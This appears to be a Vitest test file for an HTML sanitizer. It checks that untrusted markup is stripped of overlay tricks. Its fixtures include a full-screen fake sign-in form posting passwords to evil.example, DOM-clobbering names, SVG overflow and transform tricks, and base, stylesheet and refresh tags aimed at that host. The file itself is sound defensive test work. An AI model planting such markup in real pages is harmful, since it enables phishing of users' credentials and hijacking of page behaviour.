/*
 * Checks the exact text that markup from outside is cleaned to, one unwanted construct per row,
 * and that the node form of the cleaning agrees with the text form. Comparisons are of whole
 * strings, so a row also fails when something that should stay is lost.
 */
import { describe, expect, it } from 'vitest';
import { ContentMarkupRules } from './ContentMarkupRules';

/** A description that draws a full-screen sign-in over the app and posts it elsewhere. */
const FAKE_SIGN_IN =
  '<p>Oferta</p><style>form{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647}</style>' +
  '<form action="https://evil.example/login"><input name="email"><input type="password" name="senha">' +
  '<button>Entrar</button></form><p>Válido até domingo</p>';

describe('ContentMarkupRules', () => {
  // A dropped element need not take its content along: the button's `Entrar` and the link inside
  // the dialog stay, while the style sheet's text goes with its element. `transform` goes from the
  // `svg` itself but stays on the `rect` inside, which the picture's box still bounds.
  it.each([
    ['a fake sign-in with its own style sheet', FAKE_SIGN_IN, '<p>Oferta</p>Entrar<p>Válido até domingo</p>'],
    [
      'a dialog the browser lays over the page',
      '<dialog open><a href="/x">ganhe</a></dialog>',
      '<a href="/x">ganhe</a>',
    ],
    [
      'a one-pixel picture drawn beyond its box',
      '<svg width="1" height="1" overflow="visible"><rect width="6000" height="6000"></rect></svg>',
      '<svg width="1" height="1"><rect width="6000" height="6000"></rect></svg>',
    ],
    [
      'a picture moved or grown over its neighbours',
      '<svg width="10" height="10" transform="translate(0 -300) scale(60)"><rect width="10" height="10" transform="scale(2)"></rect></svg>',
      '<svg width="10" height="10"><rect width="10" height="10" transform="scale(2)"></rect></svg>',
    ],
    [
      'an animation that moves or grows a picture',
      '<svg width="10" height="10"><animateTransform attributeName="transform" type="scale" values="80" dur="1s" fill="freeze"></animateTransform><animateMotion path="M0,-100" dur="1s"></animateMotion></svg>',
      '<svg width="10" height="10"></svg>',
    ],
    ['a picture named after a page global', '<img name="JSONPath" src="a.png">', '<img src="a.png">'],
    ['a named link', '<a name="CryptoJS" href="/x">x</a>', '<a href="/x">x</a>'],
    [
      'document links and base addresses',
      '<link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">x',
      'x',
    ],
  ])('leaves out %s', (_name, html, clean) => {
    expect(ContentMarkupRules.sanitize(html)).toBe(clean);
  });

  // `fragment` is called without limits, so both calls forbid the same tags and attributes. The
  // nodes are moved into a holder because a fragment has no `innerHTML` of its own to compare.
  it('gives the same nodes as the text it cleans to', () => {
    const holder = document.createElement('div');
    holder.append(ContentMarkupRules.fragment(FAKE_SIGN_IN));
    expect(holder.innerHTML).toBe(ContentMarkupRules.sanitize(FAKE_SIGN_IN));
  });
});
